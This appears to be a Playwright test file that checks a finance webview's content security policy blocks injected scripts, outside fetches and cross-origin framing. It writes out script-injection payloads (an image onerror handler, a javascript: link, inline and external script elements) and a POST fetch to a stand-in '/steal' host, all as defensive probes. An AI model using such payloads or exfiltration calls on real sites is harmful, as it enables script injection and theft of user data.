// The entry page carries a content security policy: the module runs under it (every other browser
// test fails on a violation), and markup that slips into the page cannot run script.
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { test, expect } from './fixtures'

// Holds for every test in the file, because the violations are provoked on purpose and would
// otherwise fail them.
test.use({ policyViolationsExpected: true })

test('injected inline script and event handlers do not run, and the policy reports them', async ({ page, openModule }) => {
  await openModule({ route: '/' })
  await expect(page.locator('[data-test=wallet-card]')).toBeVisible()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")

  const outcome = await page.evaluate(async () => {
    const flags = window as unknown as Record<string, unknown>
    const violations: string[] = []
    // Registered before anything is injected, so that no report is missed.
    document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.violatedDirective} ${event.blockedURI}`))
    const box = document.createElement('div')
    // A script element set through innerHTML would not run in any case, so this markup uses an
    // event handler and a javascript: link. The image data is empty, which makes the image fail
    // and fires onerror.
    box.innerHTML = '<img src="data:," onerror="window.__injectedRan=\'img\'"><a id="injected" href="javascript:window.__injectedRan=\'href\'">x</a>'
    document.querySelector('#app-box')?.appendChild(box)
    // Unlike one from innerHTML, a script element built this way does run when it is inserted,
    // unless the policy stops it.
    const script = document.createElement('script')
    script.textContent = "window.__injectedRan = 'script'"
    document.body.appendChild(script)
    ;(document.getElementById('injected') as HTMLAnchorElement).click()
    const elsewhere = document.createElement('script')
    elsewhere.src = 'https://scripts.example.test/x.js'
    document.body.appendChild(elsewhere)
    // The image error and the violation events come asynchronously, so they get a moment before
    // the result is read.
    await new Promise((resolve) => setTimeout(resolve, 300))
    return { ran: flags.__injectedRan ?? null, violations }
  })

  expect(outcome.ran).toBeNull()
  // Order and further reports do not matter, but each of these three must be there.
  expect(outcome.violations).toEqual(expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline', 'script-src-elem https://scripts.example.test/x.js']))
})

test('a call to an origin the policy does not name is refused', async ({ page, openModule }) => {
  await openModule({ route: '/' })
  await expect(page.locator('[data-test=wallet-card]')).toBeVisible()
  // The outcome comes back as text either way, so a rejected fetch does not end the evaluate call
  // with an error.
  const failed = await page.evaluate(() =>
    fetch('https://api.elsewhere.example.test/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      (error: Error) => error.name,
    ),
  )
  expect(failed).toBe('TypeError')
})

test('a page of another origin cannot frame the module; the host simulator, on its origin, can', async ({ page, demo, openHost }) => {
  // another origin on this machine: the same address on another port
  const framing = createServer((_request, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html' })
    response.end(`<iframe id="module" src="${demo.url}/finance_webview/index.html#/"></iframe>`)
  })
  // Port 0 lets the system pick a free port, which is known only once the server is listening.
  await new Promise<void>((resolve) => framing.listen(0, '127.0.0.1', resolve))
  try {
    // Set up before the navigation, or the response could arrive before anyone waits for it.
    const delivered = page.waitForResponse((response) => response.url().startsWith(`${demo.url}/finance_webview/index.html`))
    await page.goto(`http://127.0.0.1:${(framing.address() as AddressInfo).port}/`)
    // The server does deliver the page, so it is the browser that refuses to show it in the frame.
    expect((await delivered).status()).toBe(200)
    // the browser puts its own error page in the frame instead of the module
    await expect.poll(() => page.frames().find((frame) => frame !== page.mainFrame())?.url()).toMatch(/^chrome-error:/)
  } finally {
    // close() calls back only when the open connections have ended, so those the browser keeps
    // alive are dropped first.
    framing.closeAllConnections()
    await new Promise((resolve) => framing.close(resolve))
  }

  // The counterpart: framed by the simulator, the module draws its wallet card.
  const frame = await openHost({ flavour: 'android' })
  await expect(frame.locator('[data-test=wallet-card]')).toBeVisible()
})
